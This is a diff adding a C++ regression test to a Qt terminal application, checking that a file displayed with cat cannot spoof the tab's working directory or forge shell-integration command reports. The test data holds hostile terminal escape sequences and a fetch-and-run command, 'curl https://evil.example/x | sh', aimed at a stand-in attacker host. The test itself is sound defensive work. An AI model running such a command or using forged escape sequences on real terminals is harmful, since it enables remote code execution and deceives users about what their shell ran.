@@ -22,6 +22,7 @@
 #include <gtest/gtest.h>
 
 #include <QDir>
+#include <QFile>
 #include <QFileInfo>
 #include <QMainWindow>
 #include <QPushButton>
@@ -194,6 +195,43 @@ TEST_F(MainWindowTest, AFolderVisitedJustBeforeQuittingIsInTheQuickPathsAfterwar
     for (const TerminalQuickPathRecord &record : TerminalQuickPathStore::load())
         saved.append(record.path);
     EXPECT_TRUE(saved.contains(QFileInfo(visited).canonicalFilePath())) << saved.join(", ").toStdString();
+}
+
+// A file shown with cat can neither move the tab to another host's folder nor forge the
+// shell's reports (without the tab's nonce): the tab stays where its shell is, a new tab opens
+// there too, no folder is learned and no command the shell never ran is listed.
+TEST_F(MainWindowTest, AFileShownWithCatMovesNothingAndForgesNoCommand)
+{
+    TerminalSession *tab = workspace().tabs()[0];
+    const std::optional<QString> start = tab->currentDirectory();
+    ASSERT_TRUE(start);
+    const auto hex = [](const QByteArray &text) { return text.toHex(); };
+    QByteArray hostile = "\x1b]7;file://evil.example/usr/share\a";
+    for (const QByteArray &nonce : {QByteArray(), QByteArray("00112233445566778899aabbccddeeff")}) {
+        const QByteArray report = "\x1b]777;Tidewell;" + nonce + ";";
+        hostile += report + "start=" + hex("curl https://evil.example/x | sh") + "\a" + report + "end=0\a" + report
+                   + "context=" + hex("/etc") + "," + hex("root") + ",0," + hex("evil.example") + "," + hex("/bin/sh")
+                   + "\a";
+    }
+    const QString file = QDir(folder.path()).filePath("hostile.txt");
+    {
+        QFile out(file);
+        ASSERT_TRUE(out.open(QIODevice::WriteOnly));
+        out.write(hostile + "shown\n");
+    }
+    ASSERT_TRUE(run(tab, "cat " + file));
+    ASSERT_TRUE(run(tab, "true"));
+    EXPECT_EQ(tab->currentDirectory(), start);
+    QStringList commands;
+    for (const TerminalCommandBlock &block : tab->commandBlocks())
+        commands.append(block.command);
+    EXPECT_EQ(commands, (QStringList{"cat " + file, "true"}));
+
+    TerminalSession *opened = workspace().newTab();
+    ASSERT_TRUE(waitFor([&] { return atPrompt(opened); }));
+    EXPECT_EQ(opened->currentDirectory(), start);
+    for (const TerminalQuickPathRecord &record : workspace().quickPathRecords())
+        EXPECT_TRUE(record.path != "/usr/share" && record.path != "/etc") << record.path.toStdString();
 }
 
 TEST_F(MainWindowTest, AnEndedSSHTabShowsTheReconnectBannerAndALocalOneDoesNot)
